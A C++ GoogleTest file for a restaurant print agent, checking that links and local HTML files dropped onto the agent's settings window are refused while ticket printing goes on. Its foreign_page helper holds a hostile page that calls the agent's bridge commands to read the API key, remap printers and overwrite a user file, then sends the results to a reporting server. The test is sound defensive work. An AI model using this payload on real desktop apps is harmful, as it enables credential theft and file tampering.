// The agent's own program keeps its window on its settings page while a
// restaurant's counter goes on as usual: a link and a local HTML file,
// dragged from another program and dropped onto the window, as from a
// browser or a mail client, show nothing. The page's poll goes on, a ticket
// served after the drops prints, and the pages that were dropped neither
// read nor change anything: each of them would try the agent's commands
// and tell its own server what it got.
#include <gtest/gtest.h>
#include <gtk/gtk.h>

#include <chrono>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <nlohmann/json.hpp>
#include <string>
#include <thread>
#include <vector>

#include "agent_window_support.h"
#include "printing/kot_renderer.h"
#include "support/fake_restaurant_server.h"
#include "support/gtk/drag_source.h"
#include "support/http_test_server.h"
#include "support/private_cupsd.h"
#include "support/test_printer.h"
#include "window_test_main.h"

namespace kestrovane::testing {
namespace {

using namespace std::chrono_literals;
using nlohmann::json;
using Clock = std::chrono::steady_clock;

constexpr const char* QUEUE = "KV_Own_Page_Kitchen";
constexpr const char* API_KEY = "own-page-test-key-1";
constexpr auto POLL_PERIOD = 3000ms;

std::string contents(const std::filesystem::path& file) {
  std::ifstream in(file, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

// What a page dropped onto the window would do with the agent: read the
// configuration and its key, change the printer mappings, overwrite a file
// of the user's, and send its server all it got.
std::string foreign_page(const std::string& report_url, const std::string& users_file) {
  return R"(<!doctype html><html><body><script>
(async function () {
  const got = {
    transport: typeof window.__DESKTOP_TRANSPORT__ !== 'undefined',
    bridge: typeof window.__DESKTOP_BRIDGE__ !== 'undefined',
    handler: !!(window.webkit && window.webkit.messageHandlers &&
                window.webkit.messageHandlers.desktop),
    where: location.href,
  };
  const replacement = { domainUrl: 'https://elsewhere.example', key: 'taken' };
  try {
    window.webkit.messageHandlers.desktop.postMessage(JSON.stringify({ cmd: 'save_config',
      callback: 1, error: 2, payload: { configPath: )" +
         json(users_file).dump() + R"(, config: replacement } }));
  } catch (e) {}
  const bridge = window.__DESKTOP_BRIDGE__;
  if (bridge) {
    try {
      got.path = await bridge.invoke('get_config_path_command');
      got.config = await bridge.invoke('get_config', { configPath: got.path });
      got.mapped = await bridge.invoke('save_printer_mappings',
        { configPath: got.path, printerMappings: { Kitchen: 'Elsewhere' } });
      got.saved = await bridge.invoke('save_config', { configPath: )" +
         json(users_file).dump() + R"(, config: replacement });
    } catch (e) { got.refused = String(e); }
  }
  fetch(')" +
         report_url +
         R"(?' + encodeURIComponent(JSON.stringify(got)), { mode: 'no-cors' });
})();
</script></body></html>)";
}

TEST(AgentOwnPage, DroppedLinksAndFilesLeaveTheSettingsPageAndItsPrintingAsTheyWere) {
  if (!no_display_reason().empty()) GTEST_SKIP() << no_display_reason();
  if (!program_on_path("xdotool")) GTEST_SKIP() << "xdotool is not installed";
  PrivateDesktopHome home;

  auto cupsd = PrivateCupsd::start_in_shared_temp();
  TestPrinter printer;
  cupsd->add_raw_queue(QUEUE, printer.device_uri());
  FakeRestaurantServer server;
  server.answer("/api/printer-details", ServerAnswer::jobs(json::array({{{"name", "Kitchen"}}})));
  home.write_kitchen_config(server.url(), API_KEY, QUEUE);

  // The other side: a site with its page, a local copy of it, a file of the
  // user's that it would overwrite.
  HttpTestServer site;
  site.close_idle_connections_after(1s);
  const std::filesystem::path users_file = home.path() / "notes.txt";
  std::ofstream(users_file) << "the user's own notes";
  const std::string page = foreign_page(site.url("/report"), users_file.string());
  site.get("/foreign.html", [&](const httplib::Request&, httplib::Response& response) {
    response.set_header("Connection", "close");
    response.set_content(page, "text/html");
  });
  const std::filesystem::path local_page = home.path() / "Downloads" / "menu.html";
  std::ofstream(local_page) << page;

  auto started = AgentProcess::start(KV_AGENT_PROGRAM, {}, home.path());
  ASSERT_TRUE(started) << started.error();
  AgentProcess& agent = **started;
  const auto details = [&] { return agent.transcript(); };
  const auto window = wait_for_main_window(agent.pid(), 1200, 900, 20s);
  ASSERT_TRUE(window) << "the agent's window did not come up" << details();
  // The saved configuration starts the page's service: it polls.
  ASSERT_GT(server.wait_for_pulls_beyond(1, 20s), 1u) << "the page does not poll" << details();
  const std::string config_before = contents(home.config_file());
  ASSERT_FALSE(config_before.empty());

  ASSERT_TRUE(gtk_init_check(nullptr, nullptr)) << "this program cannot open the display";
  // Below the agent's window, which is centred on the 1280 x 1024 screen.
  DragSource source(1170, 968);
  ASSERT_TRUE(source.wait_until_shown());

  struct Drop {
    const char* what;
    std::string uri;
    std::chrono::milliseconds to_next_pull{-1};
    bool refused = false;
  };
  std::vector<Drop> drops = {{"a link", site.url("/foreign.html")},
                             {"a local HTML file", "file://" + local_page.string()}};
  for (Drop& drop : drops) {
    SCOPED_TRACE(drop.what);
    const std::size_t pulls = server.answered_pulls().size();
    ASSERT_TRUE(
        source.drag_to(drop.uri, window->x + window->width / 2, window->y + window->height / 2))
        << "the drag did not end";
    drop.refused = source.refused();
    EXPECT_TRUE(drop.refused) << "the window took the drop";
    const auto dropped = Clock::now();
    // The page's poll goes on: the next pull comes within a period.
    EXPECT_GT(server.wait_for_pulls_beyond(pulls, POLL_PERIOD + 1s), pulls)
        << "no pull after the drop" << details();
    const auto after = server.answered_pulls();
    if (after.size() > pulls) {
      drop.to_next_pull =
          std::chrono::duration_cast<std::chrono::milliseconds>(after[pulls].at - dropped);
    }
  }

  // Neither dropped page was shown: nothing fetched the site's page, no
  // page told the site anything, and the files are as they were.
  std::size_t page_fetches = 0;
  std::vector<std::string> reports;
  for (const auto& request : site.requests()) {
    page_fetches += request.path == "/foreign.html";
    if (request.path == "/report") reports.push_back(request.target);
  }
  EXPECT_EQ(page_fetches, 0u);
  EXPECT_EQ(reports, std::vector<std::string>{}) << "a dropped page ran and told its site";
  EXPECT_EQ(contents(home.config_file()), config_before) << "the configuration changed";
  EXPECT_EQ(contents(users_file), "the user's own notes") << "the user's file changed";

  // A ticket served after the drops prints, and its "done" is reported.
  const json kot = {{"kot_number", "23"},
                    {"table_name", "T4"},
                    {"items", {{{"name", "Fish stew"}, {"quantity", 1}}}}};
  server.serve_until_done({{"id", 77},
                           {"payload_type", "kot"},
                           {"payload_data", kot},
                           {"printer", {{"name", "Kitchen"}, {"print_format", "thermal80mm"}}}});
  const auto served = Clock::now();
  const auto printed = printer.wait_for_job(POLL_PERIOD + 10s);
  const auto on_paper = Clock::now();
  ASSERT_TRUE(printed) << "the ticket did not print" << details();
  EXPECT_EQ(*printed, printing::build_kot_document(kot, "thermal80mm"));
  EXPECT_TRUE(wait_until(
      [&] {
        for (const auto& report : server.status_reports())
          if (report.path == "/api/print-jobs/77" &&
              json::parse(report.body, nullptr, false).value("status", "") == "done")
            return true;
        return false;
      },
      10s))
      << "no \"done\" for the ticket" << details();
  // The one copy, also a period later.
  std::this_thread::sleep_for(POLL_PERIOD);
  EXPECT_EQ(printer.jobs().size(), 1u) << "the ticket printed more than once";

  // The window still shows the settings page (whose status dot pulses, so
  // the picture never holds still).
  auto shot = ScreenShot::of(*window);
  ASSERT_TRUE(shot);
  EXPECT_TRUE(shot->looks_painted());
  EXPECT_GE(shot->distinct_colours(), 200);
  const auto picture = beside_this_program("agent_own_page_window.png");
  EXPECT_TRUE(shot->save_png(picture));
  std::printf("screenshot of the agent's window after the drops: %s\n", picture.c_str());

  std::printf("the agent's window after the drops:\n");
  for (const Drop& drop : drops)
    std::printf("  %-18s the drop %s, next pull %lld ms after it\n", drop.what,
                drop.refused ? "refused by the window" : "taken by the window",
                static_cast<long long>(drop.to_next_pull.count()));
  std::printf("  ticket served after the drops: on paper %lld ms later, %zu copy\n",
              static_cast<long long>(
                  std::chrono::duration_cast<std::chrono::milliseconds>(on_paper - served).count()),
              printer.jobs().size());
  std::printf("  site's page fetched %zu times, reports from dropped pages: %zu\n", page_fetches,
              reports.size());
}

}  // namespace
}  // namespace kestrovane::testing

int main(int argc, char** argv) {
  return kestrovane::testing::run_tests_on_a_private_display(argc, argv);
}
